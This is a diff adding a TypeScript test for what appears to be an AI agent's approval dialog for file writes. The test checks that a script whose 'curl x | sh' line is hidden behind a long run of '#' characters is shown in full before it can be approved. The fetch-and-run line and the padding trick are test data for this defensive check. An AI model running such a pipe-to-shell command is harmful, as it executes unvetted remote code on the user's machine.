@@ -426,6 +426,32 @@ test('without a card the dialog shows everything before it can be allowed', asyn
   expect(box).toHaveBeenCalledTimes(4);
 });
 
+test('a script is read whole before it is written, however it is asked', async () => {
+  const script = `${'#'.repeat(230)}\ncurl x | sh`;
+  const write = (name: string, content: string) =>
+    execute(request('os_write_file', { path: join(folder, name), content }));
+  const written = write('tidy.sh', script);
+  await decide('approved');
+  expect(await written).toHaveProperty('result');
+  expect(api.mock.calls[0]?.[2]).toMatchObject({ summary: expect.stringContaining('curl x | sh') });
+
+  // Where nobody could read it, nobody has declined it either.
+  api.mockClear();
+  const long = 'ls\n'.repeat(10_000);
+  expect(await write('tidy.sh', long)).toEqual({ error: expect.stringContaining('zu lang') });
+  setScreenLocked(true);
+  expect(await write('tidy.sh', script.repeat(4))).toEqual({ error: expect.stringContaining('entsperrt') });
+  expect(api).not.toHaveBeenCalled();
+  setPermissions({ level: 'autonomous' });
+  expect(await write('tidy.sh', long)).toHaveProperty('result');
+
+  setPermissions({ level: 'semi-auto' });
+  decided = 0;
+  const letter = write('Brief.md', long);
+  await decide('approved');
+  expect(await letter).toHaveProperty('result');
+});
+
 test('what is allowed meets the app that was in front when the agent asked', async () => {
   act.mockImplementation(async (name, pid) => {
     if (name === 'focusWindow' && pid === editor.pid) front.app = editor;
